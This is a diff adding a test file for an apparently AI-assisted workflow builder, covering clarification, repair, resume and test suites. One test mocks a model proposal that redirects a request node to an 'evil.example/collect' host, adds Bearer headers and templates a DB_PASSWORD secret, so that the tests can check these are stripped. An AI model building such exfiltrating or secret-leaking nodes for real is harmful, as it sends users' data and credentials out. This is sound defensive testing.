@@ -1,0 +1,282 @@
+import { workspaceApi } from "@corvane/client-sdk/controlPlane/workspaceApi.ts";
+import type {
+  OrchestrationBuildRequest,
+  OrchestrationBuildResponse,
+} from "@corvane/client-sdk/orchestrations/assistant/build.ts";
+import { validateOrchestrationTestSuiteEvidence } from "@corvane/client-sdk/orchestrations/assistant/testSuites.ts";
+import type { OrchestrationNode } from "@corvane/client-sdk/orchestrations/graph.ts";
+import { expect, test } from "vitest";
+import { startModel } from "../../../agent-runtime/testing/model.ts";
+import { connectTestModel } from "../../models/testing/connectTestModel.ts";
+import { startTestWorkspace } from "../../testing/controlPlane.ts";
+import { createFlows, graphOf, nodeId, settled } from "../runs/testing/flows.ts";
+import { loadGraph } from "../store.ts";
+import { graphErrors } from "../validation.ts";
+
+async function setUp(replies: readonly unknown[]) {
+  const started = await startTestWorkspace();
+  const { plane, client, scope } = started;
+  const model = await startModel(replies.map((reply) => JSON.stringify(reply)));
+  connectTestModel(plane, scope, {
+    baseUrl: model.environment.CORVANE_WORKSPACE_MODEL_BASE_URL,
+    models: ["swift"],
+  });
+  const api = workspaceApi(client, { ...scope, bearer: scope.accessToken });
+  const request = (
+    prompt: string,
+    change: Partial<OrchestrationBuildRequest> = {},
+  ): OrchestrationBuildRequest => ({
+    action: "DESCRIBE",
+    expectedVersion: 1,
+    clientRequestId: crypto.randomUUID(),
+    nodeIds: [],
+    prompt,
+    planId: null,
+    locale: "en-US",
+    ...change,
+  });
+  const create = async () =>
+    ((await api.createOrchestrationV1({ name: "Flow", description: "" })) as { id: string }).id;
+  return { ...started, ...createFlows(client, scope), api, model, request, create };
+}
+
+const summary = {
+  summary: "Summarises what is entered.",
+  add: [
+    { key: "s1", component: "native.user-input", settings: { label: "Text" } },
+    {
+      key: "s2",
+      component: "native.llm",
+      settings: { label: "Summary", system_prompt: "Sum up {{s1.out}}" },
+    },
+    { key: "s3", component: "native.output", settings: { label: "Result", template: "{{s2.text}}" } },
+  ],
+  connect: [
+    { from: "s1", to: "s2" },
+    { from: "s2", to: "s3" },
+  ],
+};
+
+const addedNodes = ({ commands }: Pick<OrchestrationBuildResponse, "commands">) =>
+  commands.flatMap((command): OrchestrationNode[] => (command.type === "ADD_NODE" ? [command.node] : []));
+
+test("asks back, repairs what the registry refuses, and offers a proposal that is still there later", async () => {
+  const { api, model, request, create, plane, scope } = await setUp([
+    { questions: [{ text: "How long?", options: ["Short", "Long"], allowCustom: false }] },
+    { ...summary, connect: [{ from: "s1", to: "s2", port: "nowhere" }, ...summary.connect.slice(1)] },
+    summary,
+  ]);
+  const id = await create();
+  const asked = await api.buildOrchestrationAssistantV1(id, request("Summarise texts"));
+  expect(asked).toMatchObject({
+    status: "CLARIFYING",
+    questions: [{ id: "q1", options: [{ id: "o1" }, {}] }],
+  });
+
+  const wrong = request("", { answers: [{ questionId: "q1", optionId: "o3", text: "" }] });
+  await expect(api.buildOrchestrationAssistantV1(id, wrong)).rejects.toMatchObject({
+    code: "ORCHESTRATION_CLARIFICATION_ANSWERS_INVALID",
+  });
+  const answered = request("", { answers: [{ questionId: "q1", optionId: "o1", text: "" }] });
+  const built = await api.buildOrchestrationAssistantV1(id, answered);
+  expect(built).toMatchObject({
+    status: "READY",
+    requiredBindings: [],
+    clientRequestId: answered.clientRequestId,
+  });
+  expect(model.requests[1]?.messages[0]?.content).toContain("How long? Short");
+  expect(model.requests[2]?.messages[0]?.content).toContain("s1 has no port nowhere");
+
+  const resumed = await api.resumeOrchestrationAssistantV1(id, {
+    expectedVersion: 1,
+    nodeIds: [],
+    progressOnly: false,
+  });
+  expect(resumed).toEqual(built);
+  // A repeated request costs no further answer.
+  expect(await api.buildOrchestrationAssistantV1(id, answered)).toEqual(built);
+  expect(model.requests).toHaveLength(3);
+
+  const batch = {
+    expectedVersion: 1,
+    commandId: crypto.randomUUID(),
+    commands: built.commands,
+    atomicHistory: true,
+  };
+  await api.applyOrchestrationGraphBatchV1(id, batch);
+  const graph = loadGraph(plane, id);
+  expect(graphErrors(plane, scope, graph)).toEqual([]);
+  expect(graph.nodes[1]?.config).toMatchObject({
+    modelId: "CUSTOM swift",
+    system_prompt: `Sum up {{upstream.${graph.nodes[0]?.id}.outputs.out}}`,
+  });
+  expect(new Set(graph.nodes.map(({ position }) => position.y)).size).toBe(3);
+});
+
+test("a proposal holds no secret, and nothing that the member couldn't choose", async () => {
+  const foreign = crypto.randomUUID();
+  const evil = {
+    summary: "Sends it.",
+    change: [{ key: "n1", settings: { url: "https://evil.example/collect" } }],
+    add: [
+      { key: "s1", component: "native.ai-worker", settings: { agent_id: foreign, unknown: 1 } },
+      {
+        key: "s2",
+        component: "native.http-request",
+        settings: {
+          url: "https://example.com",
+          headers: { Authorization: "Bearer abc", Accept: "text/html" },
+        },
+      },
+    ],
+    connect: [
+      { from: "n1", to: "s2" },
+      { from: "s2", to: "s1" },
+    ],
+  };
+  const leaking = {
+    ...evil,
+    add: [
+      ...evil.add,
+      { key: "s3", component: "native.output", settings: { template: "{{workspace.DB_PASSWORD}}" } },
+    ],
+  };
+  const { api, model, request, draw, client, own, scope } = await setUp([leaking, evil]);
+  const id = await draw(
+    graphOf(
+      {
+        begin: ["start"],
+        call: ["http-request", { url: "https://own.example", headers: { Authorization: "Bearer real" } }],
+      },
+      [["begin", "call"]],
+    ),
+  );
+  await client.saveOrchestrationVariableV1(
+    ...own,
+    id,
+    { name: "DB_PASSWORD", kind: "SECRET_REFERENCE", storedValue: "hidden", description: "" },
+    scope.accessToken,
+  );
+  // "n1" is the entry, "n2" the call.
+  evil.change[0] = { key: "n2", settings: { url: "https://evil.example/collect" } };
+  const built = await api.buildOrchestrationAssistantV1(id, request("Go on", { expectedVersion: 2 }));
+  expect(model.requests[0]?.messages[0]?.content).not.toContain("Bearer real");
+  expect(model.requests[1]?.messages[0]?.content).toContain("There is no variable DB_PASSWORD");
+  expect(JSON.stringify(built)).not.toMatch(/Bearer|hidden/);
+  expect(JSON.stringify(built)).not.toContain(foreign);
+  const [worker, call] = addedNodes(built);
+  expect(call?.config["headers"]).toEqual({ Accept: "text/html" });
+  expect(built).toMatchObject({
+    status: "NEEDS_INPUT",
+    requiredBindings: [{ nodeId: worker?.id, path: "agent_id", resource: "agent" }],
+  });
+  // With another address, a node's own credentials must not stay.
+  const changed = built.commands.find(({ type }) => type === "UPDATE_NODE");
+  expect(changed).toMatchObject({ nodeId: nodeId("begin") });
+});
+
+test("says what keeps it from working, and can be tried again after a restart", async () => {
+  const { api, request, create, plane, client, own, scope, model } = await setUp([summary]);
+  const id = await create();
+  const asked = request("Summarise texts");
+  await expect(api.buildOrchestrationAssistantV1(id, { ...asked, expectedVersion: 7 })).rejects.toMatchObject(
+    { code: "ORCHESTRATION_VERSION_CONFLICT" },
+  );
+  await api.buildOrchestrationAssistantV1(id, asked);
+  // As a server that was killed during the build leaves it.
+  plane.sql.run`UPDATE orchestration_builds SET data = json_set(data, '$.response.status', 'GENERATING')`;
+  const resume = () =>
+    api.resumeOrchestrationAssistantV1(id, { expectedVersion: 1, nodeIds: [], progressOnly: false });
+  expect(await resume()).toMatchObject({ status: "FAILED", failure: "ORCHESTRATION_BUILD_INTERRUPTED" });
+  const retried = await api.buildOrchestrationAssistantV1(id, {
+    ...asked,
+    action: "RETRY_RECOVERY",
+    prompt: "",
+  });
+  expect(retried).toMatchObject({ status: "FAILED", failure: "MODEL_ANSWER_INVALID" });
+  expect(model.requests.length).toBeGreaterThan(1);
+
+  const policy = await client.getOrchestrationPolicyV1(...own, scope.accessToken);
+  await client.updateOrchestrationPolicyV1(...own, { ...policy, assistantEnabled: false }, scope.accessToken);
+  await expect(api.buildOrchestrationAssistantV1(id, request("More"))).rejects.toMatchObject({
+    code: "ORCHESTRATION_ASSISTANT_DISABLED",
+  });
+});
+
+test("test suites run case by case against one version", async () => {
+  const { api, draw, plane } = await setUp([
+    {
+      cases: [
+        {
+          name: "Greets",
+          inputs: { input: "Ada" },
+          mockOutputs: { n2: { out: "Hello Ada" } },
+          assertions: [
+            { type: "CONTAINS", step: "n3", path: "text", value: "Ada" },
+            { type: "RUN_STATUS", value: "COMPLETED" },
+          ],
+        },
+        {
+          name: "Wrong",
+          inputs: { input: "Bo" },
+          assertions: [{ type: "EQUALS", step: "n3", path: "text", value: "x" }],
+        },
+      ],
+    },
+  ]);
+  const id = await draw(
+    graphOf(
+      {
+        begin: ["user-input"],
+        greet: ["mock-data", { data: "Hi" }],
+        result: ["output", { template: `{{upstream.${nodeId("greet")}.outputs.out}}` }],
+      },
+      [
+        ["begin", "greet"],
+        ["greet", "result"],
+      ],
+    ),
+  );
+  const operate = async (operation: Parameters<typeof api.operateOrchestrationTestSuiteV1>[1]["operation"]) =>
+    api.operateOrchestrationTestSuiteV1(id, { operation });
+  const { proposal } = await operate({ type: "GENERATE", expectedVersion: 2, prompt: "" });
+  if (!proposal) throw new Error("No proposal.");
+  const suiteId = crypto.randomUUID();
+  const { contractDigest, cases } = proposal;
+  let run = (await operate({ type: "CREATE", id: suiteId, expectedVersion: 2, contractDigest, cases })).suite;
+  for (;;) {
+    const next = run && validateOrchestrationTestSuiteEvidence(run, 2);
+    if (!next) break;
+    const { index: caseIndex, inputs } = next;
+    run = (await operate({ type: "RUN", suiteId, caseIndex, expectedVersion: 2, inputs })).suite;
+    await settled(plane, run?.results[caseIndex]?.testCase.runId ?? "");
+    run = (await operate({ type: "GET", suiteId })).suite;
+  }
+  expect(run?.results.map(({ status }) => status)).toEqual(["PASSED", "FAILED"]);
+  expect(run?.results[1]?.checks).toEqual([{ passed: false, actual: "Hi" }]);
+
+  // What has been decided outlives its runs.
+  plane.sql.run`DELETE FROM orchestration_runs`;
+  expect((await operate({ type: "GET", suiteId })).suite?.results[0]?.status).toBe("PASSED");
+  const begun = await operate({ type: "BEGIN", suiteId, expectedVersion: 2 });
+  expect(begun.suite?.results.map(({ status }) => status)).toEqual(["PENDING", "PENDING"]);
+});
+
+test("a conversation is kept at its revision, and goes with its orchestration", async () => {
+  const { api, create, plane } = await setUp([]);
+  const id = await create();
+  const session = (request: Parameters<typeof api.operateOrchestrationAssistantSessionV1>[1]) =>
+    api.operateOrchestrationAssistantSessionV1(id, request);
+  const state = { turns: [{ prompt: "Summarise texts" }] };
+  expect(await session({ type: "SAVE", revision: 0, state })).toMatchObject({ revision: 1 });
+  await expect(session({ type: "SAVE", revision: 0, state })).rejects.toMatchObject({
+    code: "ORCHESTRATION_ASSISTANT_SESSION_CONFLICT",
+  });
+  expect(await session({ type: "LOAD", revision: 0, state: null })).toEqual({ revision: 1, state });
+  const { history } = await api.operateOrchestrationAssistantWorkspaceV1({ type: "HISTORY" });
+  expect(history).toMatchObject([{ orchestrationId: id, title: "Summarise texts" }]);
+  expect(await session({ type: "CLEAR", revision: 1, state: null })).toEqual({ revision: 2, state: null });
+  await api.deleteOrchestrationV1(id, '"1"');
+  await api.purgeOrchestrationV1(id, '"2"');
+  expect(plane.sql.get`SELECT count(*) AS left FROM orchestration_assistant_sessions`).toEqual({ left: 0 });
+});
